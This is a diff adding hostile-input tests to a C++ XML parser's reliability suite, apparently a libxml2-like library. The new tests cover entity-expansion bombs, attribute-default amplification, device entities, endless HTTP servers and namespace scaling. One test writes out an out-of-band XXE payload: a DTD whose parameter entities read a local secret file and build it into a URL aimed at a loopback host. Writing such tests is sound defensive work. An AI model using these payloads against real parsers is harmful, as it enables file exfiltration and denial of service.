@@ -6,19 +6,34 @@
 // within generous bounds on wall time and peak live memory, through the
 // memory and the push parser, and leave nothing allocated.
 #include <gtest/gtest.h>
+#include <ostrel/http.h>
 #include <ostrel/io.h>
 #include <ostrel/parser.h>
 #include <ostrel/runtime.h>
 #include <ostrel/tree.h>
+#include <ostrel/xpath.h>
+
+#include <arpa/inet.h>
+#include <dirent.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 #include <algorithm>
+#include <atomic>
 #include <chrono>
 #include <cstdio>
+#include <fstream>
 #include <functional>
+#include <iterator>
+#include <map>
 #include <set>
 #include <string>
+#include <thread>
 #include <vector>
 
+#include "io/http.hpp"
 #include "measure.hpp"
 
 namespace {
@@ -300,6 +315,406 @@ TEST_P(HostileTable, EndsAsExpectedWithinBounds) {
 
 INSTANTIATE_TEST_SUITE_P(Reliability, HostileTable, ::testing::ValuesIn(kHostile),
                          [](const auto &info) { return std::string(info.param.name); });
+
+// --- options that widen what the parser accepts ------------------------------
+//
+// The huge option raises the bounds of the amplification checks but never
+// lifts them; attribute defaults copied into every start tag count with the
+// substituted text.
+
+// An attribute-list default of `size` bytes (built from an entity when
+// `viaEntity`) on each of `tags` empty elements.
+std::string defaulted(const char *attr, size_t size, size_t tags, bool viaEntity) {
+    std::string decl = viaEntity ? "<!ENTITY b \"" + std::string(size / 10, 'x') + "\">" : "";
+    std::string value = viaEntity ? repeat("&b;", 10) : std::string(size, 'x');
+    return "<!DOCTYPE r [" + decl + "<!ATTLIST e " + attr + " CDATA \"" + value + "\">]>\n<r>" +
+           repeat("<e/>", tags) + "</r>";
+}
+
+constexpr int kHuge = XML_PARSE_HUGE;
+constexpr int kDefaults = XML_PARSE_DTDATTR;
+
+const Hostile kHostileOptions[] = {
+    {"BillionLaughsHuge", [] { return laughs(false); }, nullptr, kNoEnt | kHuge, Feed::Memory,
+     P, XML_ERR_ENTITY_LOOP, 5, 64},
+    {"BillionLaughsHugePush", [] { return laughs(false); }, nullptr, kNoEnt | kHuge, Feed::Push,
+     P, XML_ERR_ENTITY_LOOP, 5, 64},
+    {"BillionLaughsInAttributeHuge", [] { return laughs(true); }, nullptr, kNoEnt | kHuge,
+     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
+    // Each declaration expands the one before in full: the huge bounds let
+    // one grow to a few hundred megabytes before the factor stops it.
+    {"ParameterLaughsHuge", [] { return std::string(kWithSubset); }, peLaughsSubset,
+     kLoad | kHuge, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 512},
+    // 120 KB of tags, each given 10 KB: 300 MB of attribute text unchecked.
+    {"DefaultedAttributes", [] { return defaulted("a", 10000, 30000, false); }, nullptr, kDefaults,
+     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
+    {"DefaultedAttributesPush", [] { return defaulted("a", 10000, 30000, false); }, nullptr,
+     kDefaults, Feed::Push, P, XML_ERR_ENTITY_LOOP, 5, 64},
+    {"DefaultedAttributesFromEntities", [] { return defaulted("a", 10000, 30000, true); }, nullptr,
+     kDefaults | kNoEnt, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
+    {"DefaultedNamespaces", [] { return defaulted("xmlns:p", 10000, 30000, false); }, nullptr,
+     kDefaults, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
+    // Without the option the tree keeps no defaults: nothing is copied.
+    {"DefaultedAttributesNotKept", [] { return defaulted("a", 10000, 30000, false); }, nullptr, 0,
+     Feed::Memory, 0, 0, 10, 64},
+};
+
+INSTANTIATE_TEST_SUITE_P(Options, HostileTable, ::testing::ValuesIn(kHostileOptions),
+                         [](const auto &info) { return std::string(info.param.name); });
+
+// --- resources a document names ---------------------------------------------
+
+// The loader below serves these names from memory and records every name
+// the parser asks for.
+std::map<std::string, std::string> gServed;
+std::vector<std::string> gAsked;
+
+xmlParserInputPtr recordingLoader(const char *URL, const char *, xmlParserCtxtPtr ctxt) {
+    std::string url = URL ? URL : "";
+    gAsked.push_back(url);
+    for (const auto &[name, text] : gServed)
+        if (url.size() >= name.size() && url.compare(url.size() - name.size(), name.size(), name) == 0)
+            return xmlNewStringInputStream(ctxt, reinterpret_cast<const xmlChar *>(text.c_str()));
+    return nullptr;
+}
+
+// A DTD reads a local file through a parameter entity and builds its text
+// into a URL: the URL is never asked for, and the message quotes only a
+// short escaped prefix of it, whether the network is allowed or not.
+TEST(HostileResources, IdentifierBuiltFromAFileIsNotFetched) {
+    xmlInitParser();
+    const std::string doc = "<!DOCTYPE r SYSTEM \"evil.dtd\"><r/>";
+    xmlExternalEntityLoader old = xmlGetExternalEntityLoader();
+    xmlSetExternalEntityLoader(recordingLoader);
+    // A secret that makes a valid URL, and one that does not (its blanks
+    // make the identifier an invalid URI, reported as such).
+    for (const char *secret : {"token-0123456789-abcdefghijklmnopqrstuvwxyz-daemon",
+                               "root:x:0:0:root:/root:/bin/bash\ndaemon:x:1:1:daemon"})
+    for (int options : {int(XML_PARSE_DTDLOAD), int(XML_PARSE_DTDLOAD | XML_PARSE_NONET)}) {
+        gServed = {{"secret.txt", secret},
+                   {"evil.dtd",
+                    "<!ENTITY % file SYSTEM \"secret.txt\">\n"
+                    "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM 'http://127.0.0.1:9/?x=%file;'>\">\n"
+                    "%eval;\n%exfil;\n"}};
+        gAsked.clear();
+        std::vector<std::string> messages;
+        xmlSetStructuredErrorFunc(&messages, [](void *sink, xmlErrorPtr e) {
+            auto *all = static_cast<std::vector<std::string> *>(sink);
+            all->push_back(std::to_string(e->code) + " " + (e->message ? e->message : ""));
+        });
+        xmlFreeDoc(xmlReadMemory(doc.data(), int(doc.size()), "http://example.org/doc.xml", nullptr,
+                                 options));
+        xmlSetStructuredErrorFunc(nullptr, nullptr);
+        xmlResetLastError();
+        for (const std::string &url : gAsked) EXPECT_EQ(url.find("http://127.0.0.1"), std::string::npos) << url;
+        EXPECT_NE(std::find_if(gAsked.begin(), gAsked.end(),
+                               [](const std::string &u) { return u.find("secret.txt") != std::string::npos; }),
+                  gAsked.end());
+        bool refused = false;
+        for (const std::string &m : messages) {
+            refused = refused || m.rfind("1543 ", 0) == 0 || m.rfind("91 ", 0) == 0;
+            EXPECT_EQ(m.find("daemon"), std::string::npos) << m;
+            EXPECT_LT(m.size(), 200u) << m;
+        }
+        EXPECT_TRUE(refused) << secret;
+    }
+    // A DTD that names a URL itself is read as before.
+    gAsked.clear();
+    gServed = {{"plain.dtd", "<!ENTITY % ext SYSTEM 'http://127.0.0.1:9/ext.ent'>\n%ext;\n"}};
+    const std::string plain = "<!DOCTYPE r SYSTEM \"plain.dtd\"><r/>";
+    xmlFreeDoc(xmlReadMemory(plain.data(), int(plain.size()), "doc.xml", nullptr, XML_PARSE_DTDLOAD));
+    xmlResetLastError();
+    EXPECT_NE(std::find(gAsked.begin(), gAsked.end(), "http://127.0.0.1:9/ext.ent"), gAsked.end());
+    xmlSetExternalEntityLoader(old);
+}
+
+// A device that never ends, named as an entity or a DTD, is refused with
+// the loader's error instead of being read (as nothing, or for ever).
+TEST(HostileResources, DevicesAreNotRead) {
+    xmlInitParser();
+    for (const char *device : {"/dev/zero", "/dev/urandom"}) {
+        for (bool asDtd : {false, true}) {
+            std::string doc = asDtd ? std::string("<!DOCTYPE r SYSTEM \"") + device + "\"><r/>"
+                                    : std::string("<!DOCTYPE r [<!ENTITY e SYSTEM \"") + device +
+                                          "\">]><r>&e;</r>";
+            PeakMemory mem;
+            ErrorLog log;
+            Outcome out = parse(doc, asDtd ? XML_PARSE_DTDLOAD : XML_PARSE_NOENT, Feed::Memory, mem);
+            SCOPED_TRACE(std::string(device) + (asDtd ? " as DTD" : " as entity"));
+            EXPECT_TRUE(log.has(XML_DOMAIN_IO, 1549)) << log.summary();
+            EXPECT_LT(out.seconds, 2);
+            EXPECT_LT(out.peakBytes, 16 * kMB);
+            EXPECT_EQ(out.leftBytes, 0);
+        }
+    }
+}
+
+// Input that ends inside a character: the last byte of UTF-16 alone, or a
+// high surrogate without its low half, is the encoding error.
+TEST(HostileEncoding, InputEndingInsideACharacterIsRejected) {
+    xmlInitParser();
+    std::string doc = "\xFF\xFE";
+    for (char c : std::string("<r>ab</r>")) {
+        doc += c;
+        doc += '\0';
+    }
+    for (const std::string &tail : {std::string(), std::string("x"), std::string("\x3D\xD8", 2)}) {
+        PeakMemory mem;
+        ErrorLog log;
+        Outcome out = parse(doc + tail, 0, Feed::Memory, mem);
+        EXPECT_EQ(out.parsed, tail.empty()) << log.summary();
+        if (!tail.empty()) {
+            EXPECT_TRUE(log.has(XML_DOMAIN_PARSER, XML_ERR_INVALID_ENCODING)) << log.summary();
+        }
+    }
+}
+
+// --- HTTP servers that never finish --------------------------------------------
+
+// A server on the loopback address, in this process: accepts connections
+// and runs `talk` on each until it returns or the client goes away.
+class LocalServer {
+public:
+    explicit LocalServer(std::function<void(int)> talk) : talk_(std::move(talk)) {
+        fd_ = socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t len = sizeof a;
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 ||
+            listen(fd_, 4) != 0 || getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &len) != 0)
+            return;
+        port_ = ntohs(a.sin_port);
+        thread_ = std::thread([this] {
+            for (;;) {
+                int c = accept(fd_, nullptr, nullptr);
+                if (c < 0) return;
+                if (stop_) {
+                    close(c);
+                    return;
+                }
+                talk_(c);
+                close(c);
+            }
+        });
+    }
+    ~LocalServer() {
+        stop_ = true;
+        if (port_) {
+            // Wake the accept with one last connection.
+            int s = socket(AF_INET, SOCK_STREAM, 0);
+            sockaddr_in a{};
+            a.sin_family = AF_INET;
+            a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+            a.sin_port = htons(static_cast<uint16_t>(port_));
+            connect(s, reinterpret_cast<sockaddr *>(&a), sizeof a);
+            close(s);
+        }
+        if (thread_.joinable()) thread_.join();
+        if (fd_ >= 0) close(fd_);
+    }
+    std::string url() const { return "http://127.0.0.1:" + std::to_string(port_) + "/doc.xml"; }
+    bool up() const { return port_ != 0; }
+
+    // Sends all of s; false once the client has gone.
+    static bool say(int c, const std::string &s) {
+        return send(c, s.data(), s.size(), MSG_NOSIGNAL) == static_cast<ssize_t>(s.size());
+    }
+    static void readRequest(int c) {
+        char buf[4096];
+        std::string req;
+        while (req.find("\r\n\r\n") == std::string::npos) {
+            ssize_t n = recv(c, buf, sizeof buf, 0);
+            if (n <= 0) return;
+            req.append(buf, static_cast<size_t>(n));
+        }
+    }
+
+private:
+    std::function<void(int)> talk_;
+    int fd_ = -1, port_ = 0;
+    std::atomic<bool> stop_{false};
+    std::thread thread_;
+};
+
+struct HttpHostile {
+    const char *name;
+    std::function<void(int)> talk;
+    const char *report;  // the text of the failure report (its extra string)
+    int code;            // its code in the HTTP domain, from errno
+};
+
+void PrintTo(const HttpHostile &h, std::ostream *os) { *os << h.name; }
+
+const std::string kHead = "HTTP/1.0 200 OK\r\nContent-Type: text/xml\r\n";
+
+// Sends `piece` until the client goes, with `pause` between sends.
+void endless(int c, const std::string &first, const std::string &piece,
+             std::chrono::milliseconds pause) {
+    LocalServer::readRequest(c);
+    if (!LocalServer::say(c, first)) return;
+    while (LocalServer::say(c, piece))
+        if (pause.count()) std::this_thread::sleep_for(pause);
+}
+
+const HttpHostile kHttpHostile[] = {
+    {"EndlessHeaderLines",
+     [](int c) { endless(c, kHead, "X-Filler: " + std::string(50, 'f') + "\r\n", {}); },
+     "header section too large", 1520},
+    {"EndlessHeaderLine", [](int c) { endless(c, kHead + "X-Filler: ", std::string(4096, 'f'), {}); },
+     "header section too large", 1520},
+    // A body trickled a byte at a time, each byte within the wait limit.
+    {"TrickledBody",
+     [](int c) { endless(c, kHead + "\r\n<r>", "a", std::chrono::milliseconds(20)); },
+     "fetch deadline exceeded", 1541},
+    // A body sent as fast as the client reads: only the deadline ends it.
+    {"EndlessBody",
+     [](int c) { endless(c, kHead + "\r\n<r>", repeat("<a/>", 1000), {}); },
+     "fetch deadline exceeded", 1541},
+};
+
+class HttpHostileTable : public ::testing::TestWithParam<HttpHostile> {};
+
+// Each ends with its report within about the deadline (set to 500 ms here;
+// 5 minutes by default), in bounded memory, leaving nothing allocated.
+TEST_P(HttpHostileTable, FetchEndsWithinItsDeadline) {
+    const HttpHostile &h = GetParam();
+    xmlInitParser();
+    LocalServer server(h.talk);
+    ASSERT_TRUE(server.up());
+    ostrel::detail::httpSetFetchDeadlineMs(500);
+    std::string url = server.url();
+    Outcome out;
+    std::string errors;
+    bool raised;
+    {
+        PeakMemory mem;
+        ErrorLog log;
+        long long before = mem.live();
+        mem.resetPeak();
+        auto t0 = std::chrono::steady_clock::now();
+        xmlDocPtr d = xmlReadFile(url.c_str(), nullptr, 0);
+        out.seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
+        out.parsed = d != nullptr;
+        xmlFreeDoc(d);
+        out.peakBytes = mem.peak() - static_cast<size_t>(before);
+        errors = log.summary();
+        raised = log.has(XML_DOMAIN_HTTP, h.code);
+        xmlResetLastError();
+        out.leftBytes = mem.live() - before;
+    }
+    ostrel::detail::httpSetFetchDeadlineMs(0);
+    std::printf("[ measure  ] %-26s %8.3f s %9.1f MB peak\n", h.name, out.seconds,
+                static_cast<double>(out.peakBytes) / kMB);
+    EXPECT_FALSE(out.parsed);
+    EXPECT_TRUE(raised) << errors;
+    EXPECT_LT(out.seconds, 3);
+    EXPECT_LT(out.peakBytes, 256 * kMB);
+    EXPECT_EQ(out.leftBytes, 0);
+}
+
+INSTANTIATE_TEST_SUITE_P(Reliability, HttpHostileTable, ::testing::ValuesIn(kHttpHostile),
+                         [](const auto &info) { return std::string(info.param.name); });
+
+// --- namespaces in scope ---------------------------------------------------------
+
+// A root declaring `prefixes` prefixes and `elements` children named with
+// the earliest ones (the deepest on the namespace stack), each with a
+// prefixed attribute.
+std::string manyPrefixesInScope(int prefixes, int elements) {
+    std::string s = "<r";
+    s.reserve(static_cast<size_t>(prefixes) * 24 + static_cast<size_t>(elements) * 24);
+    for (int i = 0; i < prefixes; ++i) s += " xmlns:p" + std::to_string(i) + "=\"urn:" + std::to_string(i) + '"';
+    s += '>';
+    for (int i = 0; i < elements; ++i) {
+        std::string n = std::to_string(i % 50);
+        s += "<p" + n + ":e p" + n + ":a='v'/>";
+    }
+    return s + "</r>";
+}
+
+const Hostile kHostileNamespaces[] = {
+    // Resolved through the stack's index: linear in the document, where a
+    // scan of the stack per name costs prefixes x elements.
+    {"PrefixesInScope", [] { return manyPrefixesInScope(100000, 20000); }, nullptr, 0,
+     Feed::Memory, 0, 0, 10, 512},
+    {"PrefixesInScopePush", [] { return manyPrefixesInScope(100000, 20000); }, nullptr, 0,
+     Feed::Push, 0, 0, 10, 512},
+};
+
+INSTANTIATE_TEST_SUITE_P(Namespaces, HostileTable, ::testing::ValuesIn(kHostileNamespaces),
+                         [](const auto &info) { return std::string(info.param.name); });
+
+// Every element resolves to the declaration it names, and the XPath
+// namespace axis lists one node per prefix in scope, in linear time.
+TEST(HostileNamespaces, ResolvedOnceEachAndListedLinearly) {
+    xmlInitParser();
+    std::string text = manyPrefixesInScope(100000, 200);
+    xmlDocPtr d = xmlReadMemory(text.data(), int(text.size()), nullptr, nullptr, 0);
+    ASSERT_NE(d, nullptr);
+    xmlNodePtr root = xmlDocGetRootElement(d);
+    int checked = 0;
+    for (xmlNodePtr e = root->children; e; e = e->next, ++checked) {
+        ASSERT_NE(e->ns, nullptr);
+        std::string uri = "urn:" + std::to_string(checked % 50);
+        EXPECT_STREQ(reinterpret_cast<const char *>(e->ns->href), uri.c_str());
+        ASSERT_NE(e->properties, nullptr);
+        EXPECT_EQ(e->properties->ns, e->ns);
+    }
+    EXPECT_EQ(checked, 200);
+    xmlXPathContextPtr ctxt = xmlXPathNewContext(d);
+    auto t0 = std::chrono::steady_clock::now();
+    xmlXPathObjectPtr res = xmlXPathEvalExpression(
+        reinterpret_cast<const xmlChar *>("count(/*/*[1]/namespace::*)"), ctxt);
+    double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
+    ASSERT_NE(res, nullptr);
+    EXPECT_EQ(res->numberValue, 100001);  // and the xml namespace
+    EXPECT_LT(seconds, 5);
+    xmlXPathFreeObject(res);
+    xmlXPathFreeContext(ctxt);
+    xmlFreeDoc(d);
+}
+
+// --- inputs the fuzzers found slow ------------------------------------------------
+
+#ifdef OSTREL_FUZZ_SLOW_DIR
+extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size);
+
+// Each input of fuzz/slow/regexp runs through the regexp harness in a
+// child process (the harness installs its own allocation hooks for good)
+// and must finish cleanly and quickly: matching and pushing are linear in
+// the input, and every run stays within its work budget.
+TEST(HostileRegexp, SlowFuzzerInputsRunFast) {
+    std::string dir = std::string(OSTREL_FUZZ_SLOW_DIR) + "/regexp";
+    DIR *d = opendir(dir.c_str());
+    if (!d) GTEST_SKIP() << "no " << dir;
+    std::vector<std::string> files;
+    while (dirent *e = readdir(d))
+        if (e->d_name[0] != '.') files.push_back(dir + "/" + e->d_name);
+    closedir(d);
+    ASSERT_FALSE(files.empty());
+    for (const std::string &file : files) {
+        std::ifstream in(file, std::ios::binary);
+        std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+        auto t0 = std::chrono::steady_clock::now();
+        std::fflush(nullptr);
+        pid_t pid = fork();
+        ASSERT_GE(pid, 0);
+        if (pid == 0) {
+            LLVMFuzzerTestOneInput(reinterpret_cast<const uint8_t *>(bytes.data()), bytes.size());
+            _exit(0);
+        }
+        int status = 0;
+        waitpid(pid, &status, 0);
+        double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
+        std::printf("[ measure  ] %-26s %8.3f s\n", file.substr(dir.size() + 1).c_str(), seconds);
+        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << file;
+        // Each takes well under a second in this build and in the fuzzing
+        // one; before sets replaced backtracking, seconds to minutes.
+        EXPECT_LT(seconds, 2) << file;
+    }
+}
+#endif
 
 // An entity substituted into an attribute value brings its own references
 // expanded, and an unsubstituted one is still measured.
